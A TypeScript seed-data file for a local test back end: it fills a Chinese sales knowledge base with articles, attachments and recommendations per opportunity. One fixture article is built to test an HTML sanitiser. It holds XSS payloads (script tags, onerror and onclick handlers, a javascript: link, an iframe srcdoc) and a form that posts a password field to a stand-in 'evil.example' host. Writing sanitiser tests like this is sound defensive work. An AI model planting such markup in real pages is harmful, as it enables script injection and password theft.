// The knowledge base of the local back end: articles of every kind across the business lines, their
// attachments and the articles recommended per opportunity.

import type { Db } from './db/connection';
import { platforms } from './lookup_fixtures';
import { namedOpportunities } from './opportunity_fixtures';

export interface KnowledgeFileSeed {
  isShare: boolean;
  originalFileName: string;
  fileName: string;
}

export interface KnowledgeArticleSeed {
  id: string;
  type: 'qa' | 'policy' | 'sale_info' | 'success_cases';
  platformId: string;
  title: string;
  /** The article's markup; the back end sends it entity-escaped. */
  html: string;
  /** The "document" text as stored: JSON of the attachments, or a broken text on purpose. */
  document: string | null;
  publishTime: string;
}

/** A stored attachment: its bytes and whether its size is announced (Content-Length) or streamed. */
export interface KnowledgeFile {
  contentType: string;
  bytes: Buffer;
  announcesLength: boolean;
}

const [leadership, elearning, certification, inhouse] = platforms.map((platform) => platform.id);

function textFile(text: string): KnowledgeFile {
  return {
    contentType: 'text/plain; charset=utf-8',
    bytes: Buffer.from(text, 'utf8'),
    announcesLength: true,
  };
}

/** A stand-in document of `size` bytes: big enough that a download shows its progress. */
function paddedFile(head: string, size: number, announcesLength: boolean): KnowledgeFile {
  const bytes = Buffer.alloc(size, 0x20);
  bytes.write(head, 0, 'utf8');
  return { contentType: 'application/pdf', bytes, announcesLength };
}

export const knowledgeFiles: ReadonlyMap<string, KnowledgeFile> = new Map([
  ['kb-2026-quote-leadership.txt', textFile('领导力发展项目报价单\n标准版：每人 3800 元\n')],
  ['kb-2026-quote-elearning.txt', textFile('数字化学习平台报价单\n年费：每账号 260 元\n')],
  ['kb-2026-outline.pdf', paddedFile('%PDF-1.4\n课程大纲\n', 96 * 1024, true)],
  // Sent without its size: the app counts the bytes up in K and M.
  ['kb-2026-brochure.pdf', paddedFile('%PDF-1.4\n产品介绍手册\n', 1536 * 1024, false)],
  ['kb-2026-policy-notes.pdf', paddedFile('%PDF-1.4\n政策要点\n', 640 * 1024, true)],
]);

const file = (originalFileName: string, fileName: string, isShare: boolean): KnowledgeFileSeed => ({
  isShare,
  originalFileName,
  fileName,
});
const documentOf = (files: KnowledgeFileSeed[]) => JSON.stringify(files);

/** An article whose markup tries everything a sanitiser must take out. */
export const hostileArticleId = 'K2026099';
const hostileHtml =
  '<p>请勿执行任何来历不明的脚本。</p>' +
  '<script>alert("脚本")</script>' +
  '<img src="x" onerror="alert(\'图片\')">' +
  '<a href="javascript:alert(\'链接\')">可疑链接</a>' +
  '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>' +
  '<form action="https://evil.example/steal"><input name="pw"></form>' +
  '<p onclick="alert(\'点击\')">安全提示到此为止，<a href="https://www.velmora.com.cn/security">查看安全规范</a></p>';

const tableHtml =
  '<p>2027 年各业务线政策要点如下，R&amp;D 投入可享受加计扣除：</p>' +
  '<table><tr><th>业务线</th><th>补贴比例</th></tr>' +
  '<tr><td>领导力发展</td><td>30%</td></tr><tr><td>数字化学习平台</td><td>25%</td></tr>' +
  '<tr><td>职业技能认证</td><td>20%</td></tr></table>' +
  '<p><img src="/resources/images/net_image_sample.png" alt="政策示意图"></p>';

export const knowledgeArticles: KnowledgeArticleSeed[] = [
  {
    id: 'K2026070',
    type: 'sale_info',
    platformId: leadership,
    title: '大客户谈判六步法',
    html: '<p>谈判前先摸清客户的决策链，再按六个步骤推进。</p><p>附件为两个版本的报价单与课程大纲。</p>',
    document: documentOf([
      file('报价单.txt', 'kb-2026-quote-leadership.txt', true),
      file('报价单.txt', 'kb-2026-quote-elearning.txt', true),
      file('领导力课程大纲.pdf', 'kb-2026-outline.pdf', false),
    ]),
    publishTime: '2026-12-20 09:05:00',
  },
  {
    id: 'K2026055',
    type: 'qa',
    platformId: elearning,
    title: '制造业客户需求画像',
    html: '<p>问：制造业客户最关心什么？</p><p>答：一线员工的技能认证与学习时长统计。</p>',
    document: documentOf([file('产品介绍手册.pdf', 'kb-2026-brochure.pdf', true)]),
    publishTime: '2026-12-18 14:30:00',
  },
  {
    id: 'K2026061',
    type: 'success_cases',
    platformId: leadership,
    title: '销售团队辅导手册',
    html: '<p>某集团通过十二周辅导，季度签约额提升 40%。</p>',
    document: documentOf([file('政策要点.pdf', 'kb-2026-policy-notes.pdf', true)]),
    publishTime: '2026-12-15 10:00:00',
  },
  {
    id: 'K2026062',
    type: 'policy',
    platformId: certification,
    title: '2027 年职业技能补贴政策解读',
    html: tableHtml,
    document: '',
    publishTime: '2026-12-12 16:45:00',
  },
  {
    id: hostileArticleId,
    type: 'qa',
    platformId: elearning,
    title: '<b>安全</b>提示：陌生链接怎么办',
    html: hostileHtml,
    document: null,
    publishTime: '2026-12-10 08:00:00',
  },
  {
    id: 'K2026063',
    type: 'qa',
    platformId: leadership,
    title: '如何向客户解释课程定制周期',
    html: '<p>标准课程两周上线，深度定制需要四到六周。</p>',
    document: documentOf([file('定制流程说明.pdf', 'kb-2026-outline.pdf', true)]),
    publishTime: '2026-12-08 11:20:00',
  },
  {
    id: 'K2026064',
    type: 'sale_info',
    platformId: elearning,
    title: '数字化学习平台功能清单',
    html: '<p>平台提供课程管理、考试、积分与学习地图。</p>',
    // A record whose attachments cannot be read: it is listed without them.
    document: '[{"fileName": "broken',
    publishTime: '2026-12-05 15:00:00',
  },
  {
    id: 'K2026065',
    type: 'success_cases',
    platformId: certification,
    title: '某能源企业认证项目复盘',
    html: '<p>三个月完成两千名员工的技能认证，通过率 92%。</p>',
    document: documentOf([]),
    publishTime: '2026-11-28 09:00:00',
  },
  {
    id: 'K2026066',
    type: 'policy',
    platformId: leadership,
    title: '合同审批新规说明',
    html: '<p>自 12 月起，超过 50 万元的合同需经区域总监审批。</p>',
    document: '{"fileName": "not-a-list.pdf"}',
    publishTime: '2026-11-20 17:30:00',
  },
  {
    id: 'K2026067',
    type: 'sale_info',
    platformId: inhouse,
    title: '企业内训报价口径',
    html: '<p>内训按天计价，含讲师差旅。</p>',
    document: documentOf([file('内训报价.txt', 'kb-2026-quote-leadership.txt', false)]),
    publishTime: '2026-11-15 10:10:00',
  },
  {
    id: 'K2026068',
    type: 'qa',
    platformId: certification,
    title: '认证考试可以补考吗',
    html: '<p>可以，每位学员有一次免费补考机会。</p>',
    document: null,
    publishTime: '2026-11-10 13:00:00',
  },
  {
    id: 'K2026069',
    type: 'success_cases',
    platformId: elearning,
    title: '连锁零售企业线上学习落地',
    html: '<p>三百家门店同步上线，店长完成率 98%。</p>',
    document: documentOf([file('产品介绍手册.pdf', 'kb-2026-brochure.pdf', true)]),
    publishTime: '2026-11-02 09:40:00',
  },
  {
    id: 'K2026071',
    type: 'policy',
    platformId: elearning,
    title: '数据安全合规要求',
    html: '<p>学员数据保存在境内机房，保存期限三年。</p>',
    document: null,
    publishTime: '2026-10-25 08:30:00',
  },
];

/** The articles the back end recommends per opportunity, in order. */
export const knowledgeRecommendations: ReadonlyArray<readonly [string, string[]]> = [
  [namedOpportunities.salesBegin, ['K2026070', 'K2026063', 'K2026061']],
  [namedOpportunities.salesRunning, ['K2026055']],
  [namedOpportunities.managerBegin, ['K2026062', 'K2026066']],
];

/** The markup as the back end stores and sends it: entity-escaped once. */
export function escapedContent(html: string): string {
  return html.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;');
}

/** Fills the two knowledge tables; the articles newest first by their place. */
export function seedKnowledge(db: Db): void {
  const insertArticle = db.prepare(
    `INSERT INTO knowledge_articles (id, type, platform_id, title, content, document, publish_time, sort)
     VALUES (@id, @type, @platformId, @title, @content, @document, @publishTime, @sort)`,
  );
  const insertRecommendation = db.prepare(
    'INSERT INTO knowledge_recommendations (opportunity_id, article_id, sort) VALUES (?, ?, ?)',
  );
  knowledgeArticles.forEach(({ html, ...article }, sort) =>
    insertArticle.run({ ...article, content: escapedContent(html), sort }),
  );
  for (const [opportunityId, articleIds] of knowledgeRecommendations) {
    articleIds.forEach((articleId, sort) => insertRecommendation.run(opportunityId, articleId, sort));
  }
}
